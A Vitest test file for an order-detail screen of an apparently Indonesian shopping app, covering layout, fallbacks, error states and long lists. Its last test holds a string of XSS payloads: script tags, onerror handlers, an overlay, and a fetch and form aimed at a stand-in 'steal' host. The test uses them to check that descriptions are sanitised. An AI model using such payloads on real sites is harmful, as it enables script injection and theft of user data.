import { describe, expect, test, vi } from 'vitest';
import { config } from '../../../src/config';
import { envelope, jsonAnswer } from '../../support/recording_transport';
import {
  DOT,
  NEGO_TAMPIL,
  TAMPIL,
  line,
  mountDetail,
  offers,
  order,
  partner,
  topPage,
} from './support';

const USER_ICON = config.backendUrl + '/assets/images/user.ico';

const sections = () => [...topPage().querySelectorAll('section')];
const heights = () => sections().map((s) => Math.round(s.getBoundingClientRect().height));
const cards = () => [...topPage().querySelectorAll('[data-testid=order-line]')];
const spinner = () => topPage().querySelector('[role=progressbar]');

describe('the order detail', () => {
  test('loads the order, then the first line offers; draws every section at its height', async () => {
    const { rec, screen } = await mountDetail({
      [TAMPIL]: envelope([order()]),
      [NEGO_TAMPIL]: offers(['6001', '900', '1', '0']),
    });
    await expect.poll(cards).toHaveLength(3);
    expect(rec.to(TAMPIL).map((r) => r.text)).toEqual(['user_id=21&id=5002']);
    await expect
      .poll(() => rec.to(NEGO_TAMPIL).map((r) => r.text))
      .toEqual(['transaksi_produk_id=9002']);
    expect(spinner()).toBeNull();
    // summary, partner, references, table heading, three lines, shipping, closing block
    expect(heights()).toEqual([100, 70, 80, 50, 900, 50, 300]);
    const [summary, partnerBox, references, heading, , shipping, closing] = sections();
    expect(summary?.textContent).toBe('Order IdORD-0002Total Pembayaran950Detail Pembayaran');
    const link = screen.getByRole('button', { name: 'Detail Pembayaran' }).element();
    expect(getComputedStyle(link)).toMatchObject({
      color: 'rgb(33, 150, 243)',
      fontSize: '15px',
      fontWeight: '700',
    });
    expect(partnerBox?.textContent).toBe('CV Pustaka IlmuKota Bandung');
    const avatar = partnerBox?.querySelector('img') as HTMLImageElement;
    expect(avatar.getAttribute('src')).toBe(DOT);
    expect(avatar.getBoundingClientRect().width).toBe(60);
    expect(getComputedStyle(avatar).borderRadius).toBe('50%');
    expect([...(references?.children[0]?.children ?? [])].map((l) => l.textContent)).toEqual([
      'No. Invoice : INV/01',
      'Purchase Order : PO-01',
      'Kode Marketing : MKT-01',
      'Nama Marketing : Rina',
    ]);
    expect(heading?.textContent).toBe('No.FotoNamaDeskripsiJumlahHargaNegoSub. Total Bayar');
    const subTotalHeading = heading?.querySelector('div > div:last-child') as HTMLElement;
    expect(subTotalHeading.getBoundingClientRect().width).toBeCloseTo(72, 0);
    // The heading scrolls sideways, alone.
    expect(getComputedStyle(heading as Element).overflowX).toBe('auto');
    expect(shipping?.textContent).toBe('Ongkir (jne)');
    expect(getComputedStyle(shipping as Element)).toMatchObject({
      color: 'rgb(244, 67, 54)',
      fontWeight: '700',
    });
    expect(closing?.textContent).toBe(
      'Jl. Merdeka No. 1Harga AsliRp 200Jumlah HargaRp 750Penyelesaian2026-12-08 14:02:11',
    );
    // Each card takes 300 of the lines section.
    const tops = cards().map((c) => Math.round(c.getBoundingClientRect().top));
    expect([(tops[1] ?? 0) - (tops[0] ?? 0), (tops[2] ?? 0) - (tops[1] ?? 0)]).toEqual([300, 300]);
    expect(topPage().textContent).not.toMatch(/undefined|null|NaN/);
  });

  test('a line card: number, picture, name, description, quantity, price, NEGO, sub-total', async () => {
    await mountDetail({
      [TAMPIL]: envelope([
        order({}, [
          partner({
            produk: [
              line('1', { jumlah: '3', harga: '250', nego: '1' }),
              line('2', { harga: '1000000', jumlah: '1', nego: '0', foto: null }),
              line('3', { nego: 'yes', jumlah: '3x' }),
              line('4', { nego: undefined, harga: 2.5 }),
              line('5', { jumlah: '99999999999', harga: '99999999999', deskripsi: undefined }),
            ],
          }),
        ]),
      ]),
      [NEGO_TAMPIL]: offers(),
    });
    await expect.poll(cards).toHaveLength(5);
    const cells = (card: Element) => [...card.children].map((c) => c.textContent);
    expect(cards().map(cells)).toEqual([
      ['1', '', 'Produk 1', 'Deskripsi 1', '3', '250', 'NEGO', '750'],
      ['2', '', 'Produk 2', 'Deskripsi 2', '1', '1000000', 'NEGO', '1000000'],
      ['3', '', 'Produk 3', 'Deskripsi 3', '3x', '1000', 'NEGO', ''],
      ['4', '', 'Produk 4', 'Deskripsi 4', '2', '2.5', 'NEGO', ''],
      ['5', '', 'Produk 5', '', '99999999999', '99999999999', 'NEGO', '9999999999800000000001'],
    ]);
    const nego = cards().map((c) => c.querySelector('button') as HTMLElement);
    expect(nego.map((b) => getComputedStyle(b).backgroundColor)).toEqual([
      'rgb(33, 150, 243)',
      'rgb(96, 125, 139)',
      'rgb(96, 125, 139)',
      'rgb(96, 125, 139)',
      'rgb(33, 150, 243)',
    ]);
    expect(getComputedStyle(nego[0] as Element)).toMatchObject({
      color: 'rgb(255, 255, 255)',
      fontSize: '10px',
    });
    const pictures = cards().map((c) => c.querySelector('img') as HTMLImageElement);
    expect(pictures[1]?.getAttribute('src')).toBe(USER_ICON);
    expect(pictures[0]?.getBoundingClientRect()).toMatchObject({ width: 40, height: 40 });
    expect(pictures[0]?.loading).toBe('lazy');
    // Widths as fractions of the 360 screen.
    const width = (card: Element, i: number) => card.children[i]?.getBoundingClientRect().width;
    const first = cards()[0] as Element;
    expect([2, 3, 4, 5, 6, 7].map((i) => Math.round(width(first, i) ?? 0))).toEqual([
      28, 51, 18, 36, 51, 36,
    ]);
  });

  test('fallbacks: references, no courier, pictures, a total that is not a whole number', async () => {
    await mountDetail({
      [TAMPIL]: envelope([
        order({ total: '95O' }, [
          partner({
            foto: null,
            no_invoice: null,
            purchase_order: undefined,
            marketing_kode: [],
            marketing_nama: undefined,
            kurir_kode: null,
            kurir_ongkir: undefined,
            alamat_pengiriman_alamat: null,
            status_nama: undefined,
          }),
        ]),
      ]),
      [NEGO_TAMPIL]: offers(),
    });
    await expect.poll(cards).toHaveLength(3);
    const [, partnerBox, references, , , shipping, closing] = sections();
    expect(partnerBox?.querySelector('img')?.getAttribute('src')).toBe(USER_ICON);
    expect([...(references?.children[0]?.children ?? [])].map((l) => l.textContent)).toEqual([
      'No. Invoice :',
      'Purchase Order :',
      'Kode Marketing :',
      'Nama Marketing : ',
    ]);
    expect(shipping?.textContent).toBe('Ongkir (Internal)');
    const boxes = [...(closing?.children ?? [])].map((c) => c.textContent);
    expect(boxes).toEqual([
      '',
      'Harga Asli',
      'Rp ',
      'Jumlah Harga',
      'Rp ',
      '',
      '2026-12-08 14:02:11',
    ]);
    expect(topPage().textContent).not.toMatch(/undefined|null|NaN/);
  });

  test('numbers where texts are expected are shown as their digits', async () => {
    await mountDetail({
      [TAMPIL]: envelope([
        order({ total: 950, order_id: 77 }, [
          partner({ kurir_ongkir: 200, produk: [line('9', { jumlah: 3, harga: 250 })] }),
        ]),
      ]),
      [NEGO_TAMPIL]: offers(),
    });
    await expect.poll(cards).toHaveLength(1);
    const [summary, , , , , , closing] = sections();
    expect(summary?.textContent).toBe('Order Id77Total Pembayaran950Detail Pembayaran');
    expect(closing?.textContent).toContain('Rp 200Jumlah HargaRp 750');
    expect(cards()[0]?.lastElementChild?.textContent).toBe('750');
  });

  test('an entry whose partner record is missing is skipped; its summary stays', async () => {
    const second = order({ order_id: 'ORD-0009', total: '10' }, [partner({ nama: 'Satu' })]);
    await mountDetail({
      [TAMPIL]: envelope([order(), second, 'junk']),
      [NEGO_TAMPIL]: offers(),
    });
    await expect.poll(cards).toHaveLength(3);
    const [summary, partnerBox, references] = sections();
    expect(summary?.children).toHaveLength(3);
    expect(summary?.children[1]?.textContent).toBe(
      'Order IdORD-0009Total Pembayaran10Detail Pembayaran',
    );
    expect(summary?.children[2]?.textContent).toBe('Order IdTotal PembayaranDetail Pembayaran');
    // Entry 2 would show the second order's second partner, which it does not have.
    expect(partnerBox?.children).toHaveLength(1);
    expect(references?.children).toHaveLength(1);
    expect(topPage().textContent).not.toMatch(/undefined|null|NaN/);
  });

  test.each([
    ['no user id stored', envelope([order()]), { stored: {} }, 0],
    ['no order id handed over', envelope([order()]), { id: undefined }, 0],
    ['an order id that is not plain digits', envelope([order()]), { id: '12abc' }, 0],
    ['a failed request', new Error('offline'), {}, 1],
    ['an answer that is not JSON', { status: 200, headers: {}, body: new Uint8Array([60]) }, {}, 1],
    ['no "Data"', jsonAnswer({ Error: false }), {}, 1],
    ['"Data" empty', envelope([]), {}, 1],
    ['"Data" not a list', envelope({ 0: order() }), {}, 1],
    ['the order without "mitra"', envelope([order({ mitra: undefined })]), {}, 1],
    ['the partner record missing', envelope([order({}, [])]), {}, 1],
    ['the partner not a record', envelope([order({}, [null] as never)]), {}, 1],
    ['the partner without "produk"', envelope([order({}, [partner({ produk: null })])]), {}, 1],
    ['an empty "produk"', envelope([order({}, [partner({ produk: [] })])]), {}, 1],
  ])('%s: the progress circle stays and no offer is asked', async (_n, answer, options, sent) => {
    const debug = vi.spyOn(console, 'debug').mockImplementation(() => {});
    const { rec } = await mountDetail({ [TAMPIL]: answer, [NEGO_TAMPIL]: offers() }, options);
    await rec.idle();
    expect(rec.to(TAMPIL)).toHaveLength(sent);
    expect(spinner()).not.toBeNull();
    expect(sections()).toHaveLength(0);
    expect(rec.to(NEGO_TAMPIL)).toHaveLength(0);
    // A request that was not sent is traced.
    if (sent === 0) expect(debug.mock.calls.flat().join(' ')).toMatch(/order not requested/);
    debug.mockRestore();
  });

  test('a long order draws only the cards near the view; a far line still negotiates', async () => {
    const produk = Array.from({ length: 1000 }, (_, i) => line(String(10000 + i), { jumlah: '2' }));
    const { rec } = await mountDetail({
      [TAMPIL]: envelope([order({}, [partner({ produk })])]),
      [NEGO_TAMPIL]: offers(),
    });
    await expect.poll(() => cards().length).toBeGreaterThan(0);
    expect(cards().length).toBeLessThan(10);
    const section = topPage().querySelector('[data-testid=order-lines]') as HTMLElement;
    expect(section.getBoundingClientRect().height).toBe(300000);
    const body = topPage().querySelector('[data-testid=order-detail]') as HTMLElement;
    body.scrollTop = section.offsetTop + 300 * 999;
    await expect.poll(() => cards().at(-1)?.firstElementChild?.textContent).toBe('1000');
    expect(cards().length).toBeLessThan(10);
    const last = cards().at(-1) as HTMLElement;
    expect(last.lastElementChild?.textContent).toBe('2000');
    // The drawn card sits at its own place in the section.
    const offset = last.getBoundingClientRect().top - section.getBoundingClientRect().top;
    expect(Math.round(offset)).toBe(300 * 999 + 4);
    (last.querySelector('button') as HTMLElement).click();
    await expect
      .poll(() => rec.to(NEGO_TAMPIL).map((r) => r.text))
      .toEqual(['transaksi_produk_id=10000', 'transaksi_produk_id=10999']);
  });

  test('an answer after the screen has gone is dropped', async () => {
    const { rec, nav, screen } = await mountDetail({ [TAMPIL]: 'hang', [NEGO_TAMPIL]: offers() });
    await expect.poll(() => rec.to(TAMPIL).length).toBe(1);
    nav.back();
    await expect.poll(() => document.querySelectorAll('[data-page-key]').length).toBe(1);
    await expect.element(screen.getByRole('button', { name: 'open' })).toBeVisible();
    rec.release(TAMPIL, envelope([order()]));
    await rec.idle();
    expect(rec.to(NEGO_TAMPIL)).toHaveLength(0);
  });
});

describe('partner-written descriptions', () => {
  const HOSTILE =
    '<p style="position:fixed;inset:0;z-index:9999;background:red">Spidol</p>' +
    '<div style="position:absolute;top:-500px;left:0;width:2000px;height:2000px">lapisan</div>' +
    '<img src="x" onerror="window.__pwned = 1">' +
    '<img src="x" onerror="fetch(\'https://pelacak.example/steal\')">' +
    '<script>window.__pwned = 2</script>' +
    '<svg><script>window.__pwned = 3</script></svg>' +
    '<form action="https://pelacak.example"><input name="q"><button>kirim</button></form>' +
    '<iframe src="https://pelacak.example"></iframe>';
  const RICH =
    '<p><b>Paket</b> lihat <a href="https://belnova.example/katalog">katalog</a></p>' +
    '<custom_tag><p>Isi 40</p><p>Dua dus</p></custom_tag>';

  test('no script runs, nothing covers the app, links open nothing, custom_tag stacks', async () => {
    const w = window as unknown as Record<string, unknown>;
    w.__pwned = undefined;
    const debug = vi.spyOn(console, 'debug').mockImplementation(() => {});
    const open = vi.spyOn(window, 'open');
    const { rec, screen } = await mountDetail({
      [TAMPIL]: envelope([
        order({}, [
          partner({
            produk: [line('9003', { deskripsi: RICH }), line('9004', { deskripsi: HOSTILE })],
          }),
        ]),
      ]),
      [NEGO_TAMPIL]: offers(),
    });
    await expect.poll(cards).toHaveLength(2);
    await rec.idle();
    expect(w.__pwned).toBeUndefined();
    const cell = cards()[1]?.children[3] as HTMLElement;
    expect(cell.querySelectorAll('script, form, input, button, iframe')).toHaveLength(0);
    expect(cell.querySelector('[onerror]')).toBeNull();

    // The positioned elements stay inside their cell: the bar, the other cells and the
    // link above are still what a tap reaches.
    for (const target of [
      screen.getByRole('button', { name: 'Back' }).element(),
      screen.getByRole('button', { name: 'Detail Pembayaran' }).element(),
      cards()[0]?.querySelector('button') as Element,
      cards()[1]?.querySelector('button') as Element,
    ]) {
      target.scrollIntoView({ block: 'center' });
      const r = target.getBoundingClientRect();
      const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
      expect(target.contains(hit)).toBe(true);
    }
    const fixed = screen.getByText('Spidol').element().getBoundingClientRect();
    const box = cell.getBoundingClientRect();
    expect(fixed.left).toBeGreaterThanOrEqual(box.left - 1);
    expect(fixed.right).toBeLessThanOrEqual(box.right + 1);

    const one = screen.getByText('Isi 40').element().getBoundingClientRect();
    const two = screen.getByText('Dua dus').element().getBoundingClientRect();
    expect(two.top).toBeGreaterThanOrEqual(one.bottom);

    const before = location.href;
    await screen.getByText('katalog').click();
    expect(debug).toHaveBeenCalledWith('Opening https://belnova.example/katalog...');
    expect(location.href).toBe(before);
    expect(open).not.toHaveBeenCalled();

    // Nothing reached any other address: not the app's transport, not the browser itself.
    expect(rec.requests.map((r) => r.path)).toEqual([TAMPIL, NEGO_TAMPIL]);
    const elsewhere = performance
      .getEntriesByType('resource')
      .filter((e) => e.name.includes('pelacak.example'));
    expect(elsewhere).toEqual([]);
    debug.mockRestore();
    open.mockRestore();
  });
});
